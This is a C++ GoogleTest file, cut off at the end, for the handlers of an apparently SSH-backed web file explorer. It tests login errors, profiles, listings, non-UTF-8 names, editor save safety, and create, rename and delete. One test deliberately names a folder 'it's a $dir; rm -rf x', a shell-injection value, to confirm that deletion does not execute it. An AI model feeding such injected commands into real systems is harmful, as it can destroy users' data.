// The handlers against the real OpenSSH server of the test harness. The
// "remote" host is this machine, so fixtures are made directly on disk as
// root and checked there.

#include "internal/views.hpp"

#include <arpa/inet.h>
#include <dirent.h>
#include <fcntl.h>
#include <grp.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <sys/inotify.h>
#include <sys/mman.h>
#include <sys/mount.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cerrno>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <future>
#include <map>
#include <memory>
#include <mutex>
#include <ostream>
#include <set>
#include <sstream>
#include <string>
#include <thread>

#include "base/format.hpp"
#include "explorer/fake_request.hpp"
#include "explorer/picked_files.hpp"
#include "explorer/support.hpp"
#include "internal/paths.hpp"
#include "internal/registry.hpp"
#include "ssh/connection.hpp"
#include "support/system.hpp"

namespace quillmere::explorer {
namespace {

namespace fs = std::filesystem;
using test_support::env;
using test_support::file_text;
using testing::FakeBrowser;
using testing::FakeRequest;
using testing::listed_entries;
using testing::location;
using testing::write_file;

class Views : public testing::HandlerTest {
 protected:
  void SetUp() override {
    start({"QM_SSH_PORT", "QM_SUDO_USER"});
    if (IsSkipped()) return;
    password_ = env("QM_SUDO_PASSWORD");
    port_ = env("QM_SSH_PORT");
    ASSERT_NO_FATAL_FAILURE(work_as(env("QM_SUDO_USER"), "views"));
  }

  // A connection made by hand, as `user`, to the test server.
  base::Result<std::shared_ptr<ssh::Connection>> log_in(const std::string& user,
                                                        const std::string& password) {
    return test_support::retrying_dropped_logins([&] {
      return ssh::open_connection("127.0.0.1", std::stoi(port_), user, password,
                                  std::chrono::seconds(10));
    });
  }

  void TearDown() override {
    HandlerTest::TearDown();
    unregister_connection("busybox-session");
  }

  fs::path make_file(const std::string& name, const std::string& bytes) {
    fs::path p = work_ / name;
    write_file(p, bytes);
    own(p);
    return p;
  }

  web::Answer connect(const std::string& password) {
    return HandlerTest::connect(port_, user_, password);
  }

  void connect_ok() {
    const auto a = connect(password_);
    ASSERT_EQ(a.status, 302) << a.context.dump();
    ASSERT_EQ(location(a), "/explorer/");
  }

  // Signs in the account whose sudo runs BusyBox's tools, as
  // "busybox-session" beside the test's own session (tools name, session
  // key); unregistered in TearDown.
  void add_busybox_session(std::vector<std::pair<std::string, std::string>>& sessions) {
    if (env("QM_BUSYBOX_USER").empty()) {
      ADD_FAILURE() << "no BusyBox account (scripts/install-deps installs busybox)";
      return;
    }
    auto opened = log_in(env("QM_BUSYBOX_USER"), env("QM_BUSYBOX_PASSWORD"));
    ASSERT_TRUE(opened.ok()) << opened.error().text;
    keys_.insert("busybox-session");
    register_connection("busybox-session", std::make_shared<ActiveConnection>(
                                               opened.value(), env("QM_BUSYBOX_PASSWORD"),
                                               env("QM_BUSYBOX_USER"), "127.0.0.1", 22));
    sessions.emplace_back("BusyBox", "busybox-session");
  }

  std::string password_, port_;
};

TEST_F(Views, ConnectReportsEachKindOfFailureWithItsMessage) {
  struct Case {
    std::vector<std::pair<std::string, std::string>> fields;
    std::string want_prefix;
  };
  const std::vector<Case> cases = {
      {{{"host", ""}, {"port", "abc"}, {"username", user_}, {"password", "x"}},
       "Host, username and password are required."},
      {{{"host", "127.0.0.1"}, {"port", ""}, {"username", user_}, {"password", "x"}},
       "Port must be a whole number, not ''."},
      {{{"host", "127.0.0.1"}, {"port", "22x"}, {"username", user_}, {"password", "x"}},
       "Port must be a whole number, not '22x'."},
      {{{"host", "127.0.0.1"}, {"port", port_}, {"username", user_}, {"password", "wrong"}},
       "Authentication failed. Check your username and password."},
      {{{"host", "127.0.0.1"}, {"port", "1"}, {"username", user_}, {"password", "x"}},
       "Connection refused. Is the host reachable? ("},
      {{{"host", "nonexistent.invalid"}, {"username", user_}, {"password", "x"}},
       "Connection refused. Is the host reachable? ("},
      {{{"action", "load_profile"}, {"profile_name", "nope"}}, "Profile not found."},
      {{{"action", "load_profile"}}, "Profile not found."},
      // Quoted as typed, however long.
      {{{"host", "127.0.0.1"}, {"port", "99999999999"}, {"username", user_}, {"password", "x"}},
       "Connection refused. Is the host reachable? (port must be 0-65535, not 99999999999)"},
      // The field that is not UTF-8 is named.
      {{{"host", "127.0.0.1"},
        {"port", port_},
        {"username", user_},
        {"password", "x"},
        {"profile_name", "caf\xe9"}},
       "The profile name must be UTF-8 text."},
  };
  for (const auto& c : cases) {
    FakeRequest r(browser_, "POST");
    for (const auto& [k, v] : c.fields) r.field(k, v);
    const auto a = connect_view(r, *profiles_);
    EXPECT_EQ(a.status, 200);
    EXPECT_EQ(a.page, "explorer/connect.html");
    const std::string error = a.context.value("error", "");
    EXPECT_EQ(error.rfind(c.want_prefix, 0), 0u) << error;
    EXPECT_FALSE(browser_.session_key) << "a failed attempt issues no session";
  }
}

TEST_F(Views, ProfileIsSavedBeforeTheAttemptAndUsedToConnect) {
  {
    FakeRequest r(browser_, "POST");
    r.field("host", " 127.0.0.1 ")
        .field("port", port_)
        .field("username", " " + user_ + " ")
        .field("password", "wrong")
        .field("profile_name", " mine ");
    const auto a = connect_view(r, *profiles_);
    EXPECT_EQ(a.context.value("error", ""),
              "Authentication failed. Check your username and password.");
    ASSERT_EQ(a.context["profiles"].size(), 1u);
    EXPECT_EQ(a.context["profiles"][0]["name"], "mine");
    EXPECT_EQ(a.context["profiles"][0]["host"], "127.0.0.1");
    EXPECT_EQ(a.context["profiles"][0]["username"], user_);
  }
  ASSERT_TRUE(credentials_->put("mine", password_).ok());
  {
    FakeRequest r(browser_, "POST");
    r.field("action", "load_profile").field("profile_name", "mine");
    const auto a = connect_view(r, *profiles_);
    ASSERT_EQ(a.status, 302) << a.context.dump();
  }
  // An existing profile keeps its password through a mistyped attempt under
  // its name, and takes the new one only once it logged in.
  const auto attempt = [&](const std::string& password, const std::string& host) {
    FakeRequest r(browser_, "POST");
    r.field("host", host)
        .field("port", port_)
        .field("username", user_)
        .field("password", password)
        .field("profile_name", "mine");
    return connect_view(r, *profiles_);
  };
  EXPECT_EQ(attempt("mistyped", "localhost").context.value("error", ""),
            "Authentication failed. Check your username and password.");
  EXPECT_EQ(credentials_->get("mine").value(), std::optional<std::string>(password_));
  EXPECT_EQ(profiles_->load_profiles().value()["mine"]["host"], "127.0.0.1");
  EXPECT_EQ(attempt(password_, "localhost").status, 302);
  EXPECT_EQ(profiles_->load_profiles().value()["mine"]["host"], "localhost");
  {
    FakeRequest r(browser_, "POST");
    r.field("action", "delete_profile").field("profile_name", "mine");
    const auto a = connect_view(r, *profiles_);
    EXPECT_FALSE(a.context.contains("error"));
    EXPECT_TRUE(a.context["profiles"].empty());
    const auto stored = credentials_->get("mine");
    ASSERT_TRUE(stored.ok());
    EXPECT_FALSE(stored.value());
  }
}

TEST_F(Views, ConnectTwiceKeepsOneEntryUnderAFreshKeyAndDisconnectForgetsIt) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const auto key = browser_.session_key;
  const auto first = ACTIVE_CONNECTIONS.find(*key);
  ASSERT_TRUE(first);
  const std::size_t entries = ACTIVE_CONNECTIONS.size();
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  // A new key for the new login; the old key leads nowhere any more.
  ASSERT_TRUE(browser_.session_key);
  EXPECT_NE(browser_.session_key, key);
  EXPECT_FALSE(ACTIVE_CONNECTIONS.find(*key));
  EXPECT_TRUE(ACTIVE_CONNECTIONS.find(*browser_.session_key));
  EXPECT_EQ(ACTIVE_CONNECTIONS.size(), entries);
  // The replaced connection is closed: its operations fail.
  EXPECT_FALSE(first->connection->run_command("true", false, std::nullopt).ok());

  // A failed attempt leaves the working connection in place.
  EXPECT_EQ(connect("wrong").status, 200);
  EXPECT_EQ(get(explorer_view, work_.string()).status, 200);

  // Methods that carry no anti-forgery token and are not links do nothing.
  for (const char* method : {"OPTIONS", "TRACE", "PUT", "DELETE"}) {
    FakeRequest other(browser_, method);
    EXPECT_EQ(disconnect_view(other).status, 405) << method;
    EXPECT_TRUE(ACTIVE_CONNECTIONS.find(*browser_.session_key)) << method;
  }
  FakeRequest d(browser_, "GET");
  EXPECT_EQ(location(disconnect_view(d)), "/");
  EXPECT_FALSE(browser_.session_key);
  EXPECT_EQ(location(get(explorer_view, "/")), "/");
}

// Names that are not UTF-8 reach the page with U+FFFD in place of their bad
// bytes; what the page sends back still reaches the file it showed, for
// every handler, and two names the page cannot tell apart are refused.
TEST_F(Views, NamesThatAreNotUtf8CanBeListedDownloadedRenamedUploadedIntoAndDeleted) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const fs::path folder = work_ / "bad\xff";
  fs::create_directory(folder);
  own(folder);
  write_file(folder / "f\xfe.txt", "inside");
  own(folder / "f\xfe.txt");
  const std::string shown = work_.string() + "/bad\xef\xbf\xbd";

  EXPECT_FALSE(get(explorer_view, shown).context.contains("error"));
  EXPECT_EQ(get(download_view, shown + "/f\xef\xbf\xbd.txt").body, "inside");
  EXPECT_EQ(get(edit_view, shown + "/f\xef\xbf\xbd.txt").context.value("content", ""), "inside");
  {
    FakeRequest r(browser_, "POST");
    r.field("path", shown + "/f\xef\xbf\xbd.txt").field("new_name", "g.txt");
    EXPECT_EQ(location(rename_view(r)), listing_url(shown));
    EXPECT_EQ(file_text(folder / "g.txt"), "inside");
  }
  {
    FakeRequest r(browser_, "POST");
    r.field("current_path", shown).field("answer", "json").file("file", "up.txt", "up");
    EXPECT_EQ(upload_view(r).body, R"({"placed":true})");
    EXPECT_EQ(file_text(folder / "up.txt"), "up");
  }
  {
    FakeRequest r(browser_, "POST");
    r.field("path", shown).field("is_dir", "True");
    EXPECT_EQ(location(delete_view(r)), listing_url(work_.string()));
    EXPECT_FALSE(fs::exists(folder));
  }
  make_file("x\xff", "one");
  make_file("x\xfe", "two");
  const auto both = get(download_view, work_.string() + "/x\xef\xbf\xbd");
  EXPECT_EQ(both.status, 500);
  EXPECT_NE(both.body.find("Two names in "), std::string::npos) << both.body;
}

TEST_F(Views, EveryProtectedRouteSendsABrowserWithoutConnectionToConnect) {
  for (auto view : {explorer_view, edit_view, create_view, delete_view, rename_view, upload_view,
                    download_view}) {
    const auto a = get(view, "/");
    EXPECT_EQ(a.status, 302);
    EXPECT_EQ(location(a), "/");
  }
  FakeRequest r(browser_, "POST");
  r.field("command", "id");
  const auto a = terminal_view(r);
  EXPECT_EQ(a.status, 403);
  EXPECT_EQ(a.body, R"({"error":"Not connected"})");
}

TEST_F(Views, ListingShowsEveryEntryInServerOrder) {
  make_file("plain file.txt", "hello");
  make_file("caf\xc3\xa9", "");
  fs::create_directory(work_ / "sub");
  own(work_ / "sub");
  fs::create_symlink("sub", work_ / "to-sub");
  own(work_ / "to-sub");
  fs::create_symlink("missing", work_ / "broken");
  own(work_ / "broken");
  const fs::path suid = make_file("suid", "x");
  ASSERT_EQ(chmod(suid.c_str(), 04755), 0);
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  ::testing::internal::CaptureStdout();
  const auto a = get(explorer_view, work_.string() + "/");
  const std::string printed = ::testing::internal::GetCapturedStdout();
  ASSERT_EQ(a.status, 200);
  ASSERT_FALSE(a.context.contains("error")) << a.context.dump();
  EXPECT_EQ(printed, "TOTAL ENTRIES: 6\n");
  EXPECT_EQ(a.context["current_path"], work_.string() + "/");
  EXPECT_EQ(a.context["parent_path"], work_.string());
  EXPECT_EQ(a.context["home_directory"], home_.string());

  std::map<std::string, nlohmann::json> by_name;
  for (const auto& e : listed_entries(a.context)) by_name[e["name"]] = e;
  ASSERT_EQ(by_name.size(), 6u);
  EXPECT_EQ(by_name["plain file.txt"]["path"], (work_ / "plain file.txt").string());
  EXPECT_EQ(by_name["plain file.txt"]["size"], 5);
  EXPECT_EQ(by_name["plain file.txt"]["uid"], uid_);
  EXPECT_EQ(by_name["plain file.txt"]["gid"], gid_);
  EXPECT_EQ(by_name["sub"]["is_dir"], true);
  EXPECT_EQ(by_name["to-sub"]["is_dir"], true);
  EXPECT_EQ(by_name["to-sub"]["is_symlink"], true);
  EXPECT_EQ(by_name["to-sub"]["size"], 3);  // the link's own size
  EXPECT_EQ(by_name["to-sub"]["permissions"].get<std::string>()[0], 'l');
  EXPECT_EQ(by_name["broken"]["is_dir"], false);
  EXPECT_EQ(by_name["broken"]["is_symlink"], true);
  EXPECT_EQ(by_name["suid"]["permissions"], "-rwsr-xr-x");

  struct stat st {};
  ASSERT_EQ(lstat((work_ / "suid").c_str(), &st), 0);
  std::tm tm{};
  localtime_r(&st.st_mtime, &tm);
  char want[32];
  std::strftime(want, sizeof want, "%Y-%m-%d %H:%M:%S", &tm);
  EXPECT_EQ(by_name["suid"]["modified"], want);

  // The server's own directory order.
  std::vector<std::string> server_order;
  for (const auto& e : fs::directory_iterator(work_)) server_order.push_back(e.path().filename());
  std::vector<std::string> shown;
  for (const auto& e : listed_entries(a.context)) shown.push_back(e["name"]);
  EXPECT_EQ(shown, server_order);
}

// A folder listed again stats the links it had at once; what it shows is
// still what the links are now: one turned to a file, one pointed
// elsewhere, one new.
TEST_F(Views, ListingAgainShowsTheLinksAsTheyAreNow) {
  fs::create_directory(work_ / "sub");
  own(work_ / "sub");
  make_file("file", "x");
  for (const auto& [link, target] : {std::pair{"to-sub", "sub"}, {"to-file", "file"}}) {
    fs::create_symlink(target, work_ / link);
    own(work_ / link);
  }
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  auto kinds = [&] {
    ::testing::internal::CaptureStdout();
    const auto a = get(explorer_view, work_.string());
    ::testing::internal::GetCapturedStdout();
    std::map<std::string, std::string> out;
    for (const auto& e : listed_entries(a.context)) {
      out[e["name"]] =
          std::string(e["is_symlink"] ? "link to " : "") + (e["is_dir"] ? "dir" : "other");
    }
    return out;
  };
  using Kinds = std::map<std::string, std::string>;
  EXPECT_EQ(kinds(), (Kinds{{"file", "other"},
                            {"sub", "dir"},
                            {"to-file", "link to other"},
                            {"to-sub", "link to dir"}}));

  fs::remove(work_ / "to-sub");
  make_file("to-sub", "now a file");
  fs::remove(work_ / "to-file");
  for (const auto& link : {"to-file", "new-link"}) {
    fs::create_symlink("sub", work_ / link);
    own(work_ / link);
  }
  EXPECT_EQ(kinds(), (Kinds{{"file", "other"},
                            {"new-link", "link to dir"},
                            {"sub", "dir"},
                            {"to-file", "link to dir"},
                            {"to-sub", "other"}}));
}

TEST_F(Views, ListingFailureShowsTheErrorAlone) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  ::testing::internal::CaptureStdout();
  const auto a = get(explorer_view, (work_ / "missing").string());
  EXPECT_EQ(::testing::internal::GetCapturedStdout(), "");
  EXPECT_EQ(a.status, 200);
  ASSERT_EQ(a.context.size(), 1u) << a.context.dump();
  EXPECT_FALSE(a.context["error"].get<std::string>().empty());

  fs::create_directory(work_ / "closed");
  ASSERT_EQ(chmod((work_ / "closed").c_str(), 0700), 0);  // root's, unreadable to the user
  const auto b = get(explorer_view, (work_ / "closed").string());
  EXPECT_EQ(b.context.size(), 1u) << b.context.dump();
}

TEST_F(Views, EditorShowsAndSavesUpToTheLimit) {
  const fs::path at_limit = make_file("limit", std::string(MAX_FILE_SIZE, 'a'));
  const fs::path over = make_file("over", std::string(MAX_FILE_SIZE + 1, 'b'));
  const fs::path text = make_file("text", "caf\xc3\xa9\r\nend");
  fs::create_directory(work_ / "dir");
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  auto a = get(edit_view, at_limit.string());
  ASSERT_EQ(a.context.value("content", "").size(), MAX_FILE_SIZE) << a.context.value("error", "");
  EXPECT_EQ(a.context["parent_path"], work_.string());
  EXPECT_EQ(get(edit_view, over.string()).context,
            nlohmann::json({{"error", "File too large to edit safely."}}));
  EXPECT_EQ(get(edit_view, text.string()).context["content"], "caf\xc3\xa9\r\nend");
  EXPECT_EQ(location(get(edit_view, (work_ / "dir").string())),
            listing_url((work_ / "dir").string()));

  {
    FakeRequest r(browser_, "POST");
    r.query_value("path", over.string()).field("content", "new");
    EXPECT_EQ(edit_view(r).context["error"], "File too large to edit safely.");
    EXPECT_EQ(fs::file_size(over), MAX_FILE_SIZE + 1);
  }
  {
    FakeRequest r(browser_, "POST");
    r.query_value("path", "").field("path", text.string()).field("content", "one\r\ntwo\n");
    EXPECT_EQ(location(edit_view(r)), listing_url(work_.string()));
    EXPECT_EQ(file_text(text), "one\r\ntwo\n");
  }
  {
    FakeRequest r(browser_, "POST");
    r.query_value("path", text.string());
    EXPECT_EQ(location(edit_view(r)), listing_url(work_.string()));
    EXPECT_EQ(file_text(text), "");
  }
  {
    FakeRequest r(browser_, "POST");
    r.query_value("path", (work_ / "new").string()).field("content", "x");
    EXPECT_TRUE(edit_view(r).context.contains("error"));
    EXPECT_FALSE(fs::exists(work_ / "new"));
  }
  EXPECT_EQ(location(get(edit_view, "")), "/explorer/");
}

struct Owned {
  uid_t uid = 0;
  gid_t gid = 0;
  mode_t mode = 0;  // permission bits
  bool operator==(const Owned& o) const { return uid == o.uid && gid == o.gid && mode == o.mode; }
};
std::ostream& operator<<(std::ostream& out, const Owned& o) {
  return out << o.uid << ":" << o.gid << " " << std::oct << o.mode << std::dec;
}
Owned owned(const fs::path& p) {
  struct stat st {};
  if (lstat(p.c_str(), &st) != 0) return {};
  return {st.st_uid, st.st_gid, st.st_mode & 07777};
}

// Read-only unless the page asked and the user chose to replace it whole:
// then a text other than the shown one is saved; the shown one writes nothing.
TEST_F(Views, EditorOpensTextThatIsNotUtf8ReadOnlyAndWritesItOnlyWhenAskedTo) {
  const std::string latin1 = "caf\xe9 cr\xe8me\n";
  const fs::path file = make_file("latin1.txt", latin1);
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::string notice =
      "This file is not UTF-8 text: 2 bytes could not be shown, so saving is off";
  const auto a = get(edit_view, file.string());
  EXPECT_EQ(a.context.value("content", ""), "caf crme\n");
  EXPECT_EQ(a.context.value("read_only_notice", ""), notice);
  for (const std::string& sent : {std::string("caf crme\n"), std::string("edited\n")}) {
    FakeRequest r(browser_, "POST");
    r.query_value("path", file.string()).field("content", sent);
    EXPECT_EQ(edit_view(r).context.value("error", ""), notice);
    EXPECT_EQ(file_text(file), latin1);
  }
  const auto replace = [&](const std::string& sent) {
    FakeRequest r(browser_, "POST");
    r.query_value("path", file.string())
        .field("content", sent)
        .field("replace_undecodable", "True");
    return edit_view(r);
  };
  EXPECT_EQ(location(replace("caf crme\n")), listing_url(work_.string()));
  EXPECT_EQ(file_text(file), latin1) << "the text it showed is no change";
  EXPECT_EQ(location(replace("café crème\n")), listing_url(work_.string()));
  EXPECT_EQ(file_text(file), "café crème\n");
  EXPECT_FALSE(
      get(edit_view, make_file("plain.txt", "ok\n").string()).context.contains("read_only_notice"));
}

TEST_F(Views, EditorWritesNothingForAnUnchangedText) {
  const fs::path file = make_file("same.txt", "same\r\ntext\n");
  const auto old_time = fs::file_time_type::clock::now() - std::chrono::hours(24 * 365);
  fs::last_write_time(file, old_time);
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  FakeRequest r(browser_, "POST");
  r.query_value("path", file.string()).field("content", "same\r\ntext\n");
  EXPECT_EQ(location(edit_view(r)), listing_url(work_.string()));
  EXPECT_EQ(fs::last_write_time(file), old_time) << "the file was written";
}

// Names of the folder's entries that a save left behind (its temporary files).
std::set<std::string> leftovers(const fs::path& dir) {
  std::set<std::string> found;
  for (const auto& e : fs::directory_iterator(dir)) {
    const std::string n = e.path().filename();
    if (n.find(".quillmere-") != std::string::npos) found.insert(n);
  }
  return found;
}

TEST_F(Views, EditorReplacesItsOwnFilesWholeAndWritesOthersInPlace) {
  const fs::path mine = make_file("mine.txt", "old");
  ASSERT_EQ(chmod(mine.c_str(), 0640), 0);
  const fs::path linked = make_file("linked.txt", "old");
  fs::create_hard_link(linked, work_ / "twin.txt");
  const fs::path roots = work_ / "roots.txt";
  write_file(roots, "old");
  ASSERT_EQ(chmod(roots.c_str(), 0666), 0);
  const fs::path target = make_file("target.txt", "old");
  fs::create_symlink("target.txt", work_ / "link.txt");
  own(work_ / "link.txt");
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  struct Case {
    fs::path saved;    // the path the editor saves
    fs::path changed;  // where the new text must show
    Owned after;       // owner and mode of `changed` afterwards
    bool new_file;     // a new file took the old one's place
  };
  const std::vector<Case> cases = {
      {mine, mine, {uid_, gid_, 0640}, true},
      {linked, work_ / "twin.txt", {uid_, gid_, owned(linked).mode}, false},
      {roots, roots, {0, 0, 0666}, false},
      {work_ / "link.txt", target, owned(target), false},
  };
  const auto inode = [](const fs::path& p) {
    struct stat st {};
    stat(p.c_str(), &st);
    return st.st_ino;
  };
  for (const auto& c : cases) {
    const auto before = inode(c.changed);
    FakeRequest r(browser_, "POST");
    r.query_value("path", c.saved.string()).field("content", "new " + c.saved.filename().string());
    const auto a = edit_view(r);
    EXPECT_EQ(location(a), listing_url(work_.string())) << a.context.dump();
    EXPECT_EQ(file_text(c.changed), "new " + c.saved.filename().string()) << c.saved;
    EXPECT_EQ(owned(c.changed), c.after) << c.saved;
    EXPECT_EQ(inode(c.changed) != before, c.new_file) << c.saved;
  }
  EXPECT_TRUE(fs::is_symlink(work_ / "link.txt"));
  EXPECT_EQ(fs::hard_link_count(linked), 2u);
  EXPECT_TRUE(leftovers(work_).empty());
}

// Detaches a mount made by a test when the test ends, however it ends.
struct Unmount {
  fs::path at;
  ~Unmount() { umount2(at.c_str(), MNT_DETACH); }
};

// What `command` (run by /bin/sh) printed on standard output.
std::string output_of(const std::string& command) {
  std::unique_ptr<FILE, int (*)(FILE*)> pipe(popen(command.c_str(), "r"), &pclose);
  std::string out;
  char buffer[4096];
  for (std::size_t n; pipe && (n = fread(buffer, 1, sizeof buffer, pipe.get())) > 0;)
    out.append(buffer, n);
  return out;
}

std::string acl_of(const fs::path& p) {
  return output_of("getfacl --absolute-names -- '" + p.string() + "' 2>&1");
}

TEST_F(Views, EditorWritesInPlaceWhereANewFileWouldNotBeTheSame) {
  const fs::path plain = make_file("plain.txt", "old");
  // The mask (rw) differs from the group's own rights (none): a new file
  // with the mode SFTP reports would give the group rw.
  const fs::path acl = make_file("acl.txt", "old");
  ASSERT_EQ(chmod(acl.c_str(), 0600), 0);
  ASSERT_EQ(std::system(("setfacl -m u:nobody:rw '" + acl.string() + "'").c_str()), 0);
  ASSERT_NE(acl_of(acl).find("user:nobody:rw-"), std::string::npos) << acl_of(acl);
  // A single file mounted over another, as in a container's /etc/hosts:
  // nothing may be renamed over it.
  const fs::path sources = work_ / "sources";
  fs::create_directory(sources);
  own(sources);
  write_file(sources / "hosts", "old");
  own(sources / "hosts");
  const fs::path mounted = make_file("hosts", "");
  ASSERT_EQ(mount((sources / "hosts").c_str(), mounted.c_str(), nullptr, MS_BIND, nullptr), 0)
      << base::errno_text(errno);
  const Unmount unmount{mounted};
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  struct Case {
    fs::path saved;    // the path the editor saves
    fs::path changed;  // where the new text must show
    bool new_file;     // a new file took the old one's place
  };
  const std::vector<Case> cases = {
      {plain, plain, true},
      {acl, acl, false},
      {mounted, sources / "hosts", false},
  };
  const auto inode = [](const fs::path& p) {
    struct stat st {};
    stat(p.c_str(), &st);
    return st.st_ino;
  };
  for (const auto& c : cases) {
    const auto before = inode(c.changed);
    const std::string acl_before = acl_of(c.saved);
    const Owned owned_before = owned(c.changed);
    FakeRequest r(browser_, "POST");
    r.query_value("path", c.saved.string()).field("content", "new " + c.saved.filename().string());
    const auto a = edit_view(r);
    EXPECT_EQ(location(a), listing_url(work_.string())) << a.context.dump();
    EXPECT_EQ(file_text(c.changed), "new " + c.saved.filename().string()) << c.saved;
    EXPECT_EQ(inode(c.changed) != before, c.new_file) << c.saved;
    EXPECT_EQ(acl_of(c.saved), acl_before) << c.saved;
    EXPECT_EQ(owned(c.changed), owned_before) << c.saved;
  }
  EXPECT_TRUE(leftovers(work_).empty());
  EXPECT_TRUE(leftovers(sources).empty());
}

TEST_F(Views, EditorSaveOnAFullDiskKeepsTheOriginalWhole) {
  const fs::path small = work_ / "small";
  fs::create_directory(small);
  const std::string options =
      "size=64k,mode=0755,uid=" + std::to_string(uid_) + ",gid=" + std::to_string(gid_);
  ASSERT_EQ(mount("qm-small", small.c_str(), "tmpfs", 0, options.c_str()), 0)
      << base::errno_text(errno);
  const Unmount unmount{small};
  const std::string original(20 * 1024, 'o');
  const fs::path file = small / "file.txt";
  write_file(file, original);
  own(file);
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  FakeRequest r(browser_, "POST");
  r.query_value("path", file.string()).field("content", std::string(100 * 1024, 'n'));
  const auto a = edit_view(r);
  EXPECT_TRUE(a.context.contains("error")) << location(a);
  // The temporary file's name means nothing to the user.
  const std::string error = a.context.value("error", "");
  EXPECT_NE(error.find(file.string()), std::string::npos) << error;
  EXPECT_EQ(error.find(".quillmere-"), std::string::npos) << error;
  const std::string now = file_text(file);
  EXPECT_TRUE(now == original) << "the original was cut: " << now.size() << " bytes";
  EXPECT_TRUE(leftovers(small).empty());
}

// A file that cannot be replaced whole is written in place: the page says
// so, and why, before the user saves; a save that its disk cannot hold is
// refused before the file is cut.
TEST_F(Views, EditorSaysWhenASaveCannotBeAtomicAndRefusesWhatTheDiskCannotHold) {
  const fs::path small = work_ / "small";
  fs::create_directory(small);
  const std::string options =
      "size=64k,mode=0755,uid=" + std::to_string(uid_) + ",gid=" + std::to_string(gid_);
  ASSERT_EQ(mount("qm-small", small.c_str(), "tmpfs", 0, options.c_str()), 0)
      << base::errno_text(errno);
  const Unmount unmount{small};
  const std::string original(20 * 1024, 'o');
  const fs::path linked = small / "linked.txt";
  write_file(linked, original);
  own(linked);
  fs::create_hard_link(linked, small / "twin.txt");
  const fs::path roots = work_ / "roots.txt";
  write_file(roots, "old");
  ASSERT_EQ(chmod(roots.c_str(), 0666), 0);
  fs::create_directory(work_ / "closed");  // root's: the user may not add a name there
  const fs::path closed = work_ / "closed" / "mine.txt";
  write_file(closed, "old");
  own(closed);
  const fs::path plain = make_file("plain.txt", "old");
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  struct Case {
    fs::path file;
    std::string why;  // in the page's note; empty: a save replaces it whole, no note
  };
  const std::vector<Case> cases = {
      {linked, "other names"},
      {roots, "another account"},
      {closed, "folder"},
      {plain, ""},
  };
  for (const auto& c : cases) {
    const auto a = get(edit_view, c.file.string());
    ASSERT_FALSE(a.context.contains("error")) << a.context.dump();
    const std::string note = a.context.value("in_place_notice", "");
    if (c.why.empty()) {
      EXPECT_EQ(note, "") << c.file;
      continue;
    }
    EXPECT_NE(note.find("cannot be atomic"), std::string::npos) << c.file << ": " << note;
    EXPECT_NE(note.find(c.why), std::string::npos) << c.file << ": " << note;
  }

  FakeRequest r(browser_, "POST");
  r.query_value("path", linked.string()).field("content", std::string(100 * 1024, 'n'));
  const std::string error = edit_view(r).context.value("error", "");
  EXPECT_NE(error.find(linked.string()), std::string::npos) << error;
  EXPECT_NE(error.find("free"), std::string::npos) << error;
  const std::string now = file_text(linked);
  EXPECT_TRUE(now == original) << "the file was cut: " << now.size() << " bytes";
  EXPECT_EQ(fs::hard_link_count(linked), 2u);
}

TEST_F(Views, CreateRenameAndDeleteChangeTheTree) {
  make_file("keep.txt", "content");
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const auto post = [&](web::Answer (*view)(web::Request&),
                        const std::vector<std::pair<std::string, std::string>>& fields) {
    FakeRequest r(browser_, "POST");
    for (const auto& [k, v] : fields) r.field(k, v);
    return view(r);
  };
  const std::string dir = work_.string();
  EXPECT_EQ(location(post(create_view, {{"current_path", dir}, {"name", " a.txt "}})),
            listing_url(dir));
  EXPECT_TRUE(fs::is_regular_file(work_ / "a.txt"));
  post(create_view, {{"current_path", dir}, {"name", "folder"}, {"kind", "dir"}});
  EXPECT_TRUE(fs::is_directory(work_ / "folder"));
  post(create_view, {{"current_path", dir}, {"name", "Folder2"}, {"kind", "DIR"}});
  EXPECT_TRUE(fs::is_regular_file(work_ / "Folder2"));
  post(create_view, {{"current_path", dir}, {"name", "keep.txt"}});
  EXPECT_EQ(file_text(work_ / "keep.txt"), "content");
  EXPECT_EQ(location(post(create_view, {{"current_path", dir}, {"name", "  "}})), listing_url(dir));

  EXPECT_EQ(location(post(rename_view, {{"path", dir + "/a.txt"}, {"new_name", "folder/b.txt"}})),
            listing_url(dir));
  EXPECT_TRUE(fs::exists(work_ / "folder" / "b.txt"));
  post(rename_view, {{"path", dir + "/keep.txt"}, {"new_name", "Folder2"}});
  EXPECT_TRUE(fs::exists(work_ / "keep.txt")) << "renaming onto an existing name fails";

  const std::string odd = "it's a $dir; rm -rf x";
  fs::create_directories(work_ / odd / "inner");
  own(work_ / odd);
  own(work_ / odd / "inner");
  make_file(odd + "/inner/f", "x");
  fs::create_directory(work_ / "x");
  post(delete_view, {{"path", dir + "/" + odd}, {"is_dir", "True"}});
  for (int i = 0; i < 100 && fs::exists(work_ / odd); ++i) {
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  EXPECT_FALSE(fs::exists(work_ / odd));
  EXPECT_TRUE(fs::exists(work_ / "x")) << "the sibling survives";
  post(delete_view, {{"path", dir + "/folder"}, {"is_dir", "true"}});
  EXPECT_TRUE(fs::exists(work_ / "folder")) << "removed as a file, which fails";
  EXPECT_EQ(location(post(delete_view, {{"path", dir + "/Folder2"}})), listing_url(dir));
  EXPECT_FALSE(fs::exists(work_ / "Folder2"));

  EXPECT_EQ(location(get(delete_view, dir)), "/explorer/?path=/");
  EXPECT_EQ(location(post(rename_view, {{"path", "plain"}})), "/explorer/?path=");
}

// Staging files in /tmp for the given file names (other tests run at the
